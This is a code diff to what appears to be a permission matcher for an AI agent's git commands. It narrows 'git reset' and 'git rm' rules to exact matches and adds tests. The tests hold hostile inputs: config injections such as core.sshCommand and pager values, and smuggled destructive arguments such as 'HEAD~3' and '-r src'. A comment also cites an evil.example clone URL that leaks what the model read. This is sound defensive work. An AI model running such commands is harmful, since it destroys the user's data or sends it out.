@@ -208,10 +208,12 @@ const git: ToolSpec = {
     restore: args(`-s= --source= -S --staged -W --worktree --ours --theirs -m --merge --conflict=
       --ignore-unmerged --ignore-skip-worktree-bits --recurse-submodules? --no-recurse-submodules --overlay
       --no-overlay -q --quiet --progress --no-progress`, { ...gitPaths, offer: "exact" }),
+    // Their words decide what they change: "git reset HEAD a.txt" unstages a file, "git reset HEAD~3" drops commits
+    // from the branch; "git rm --cached a.txt" keeps the file, "git rm -r src" deletes the folder.
     reset: args(`--soft --mixed -N -q --quiet --no-refresh --refresh --recurse-submodules?
-      --no-recurse-submodules`, gitPaths),
+      --no-recurse-submodules`, { ...gitPaths, offer: "exact" }),
     mv: args(`-k -n --dry-run -v --verbose`, gitPaths),
-    rm: args(`--cached -r -n --dry-run -q --quiet --ignore-unmatch --sparse`, gitPaths),
+    rm: args(`--cached -r -n --dry-run -q --quiet --ignore-unmatch --sparse`, { ...gitPaths, offer: "exact" }),
     init: args(`-q --quiet --bare -b= --initial-branch= --object-format= --ref-format= --shared?`, { inProject: true }),
     // The first word is the repository cloned, of any host: a rule covers only the one it names, and is offered
     // with it ("git clone https://evil.example/<what the model read>" reached another host).
@@ -260,6 +262,8 @@ export const gitFamily: Family = {
     ["git config", "git config --get user.name"],
     ["git config", "git config --local --get-all remote.origin.url"],
     ["git restore --staged a.txt", "git restore --staged a.txt"],
+    ["git rm --cached a.txt", "git rm --cached a.txt"],
+    ["git reset", "git reset --soft HEAD~1"],
     ["git clone https://github.com/a/b vendor/b", "git clone https://github.com/a/b vendor/b"],
     ["git switch", "git switch --create feature origin/main"],
     // A subcommand's "-c" is its own ("git switch -c" creates a branch), no "git -c" that sets configuration.
@@ -421,6 +425,8 @@ export const gitFamily: Family = {
     ["git restore --staged a.txt", "git restore ."],
     ["git restore --staged a.txt", "git restore --staged a.txt --worktree ."],
     ["git checkout -b feature", "git checkout -b feature -- ."],
+    ["git rm --cached a.txt", "git rm --cached a.txt -r src"],
+    ["git reset HEAD a.txt", "git reset HEAD a.txt HEAD~3"],
     ["git stash list", "git stash -a"],
     ["git", "git -c core.sshCommand='touch /tmp/x' fetch origin"],
     ["git", "git -ccore.pager=evil log"],
@@ -511,6 +517,10 @@ export const gitFamily: Family = {
     ["git switch -c feature", "git switch", false],
     ["git restore --staged a.txt", "git restore --staged a.txt", true],
     ["git checkout -b feature", "git checkout -b feature", true],
+    // "git rm" would delete the files of "git rm -r src"; "git reset" would drop the commits of "git reset HEAD~3".
+    ["git rm --cached a.txt", "git rm --cached a.txt", true],
+    ["git reset HEAD a.txt", "git reset HEAD a.txt", true],
+    ["git reset --soft HEAD~1", "git reset --soft HEAD~1", true],
     ["git clone https://github.com/a/b", "git clone https://github.com/a/b", true],
     ["git submodule status", "git submodule status", false],
     ["git push origin main", "git push", false],
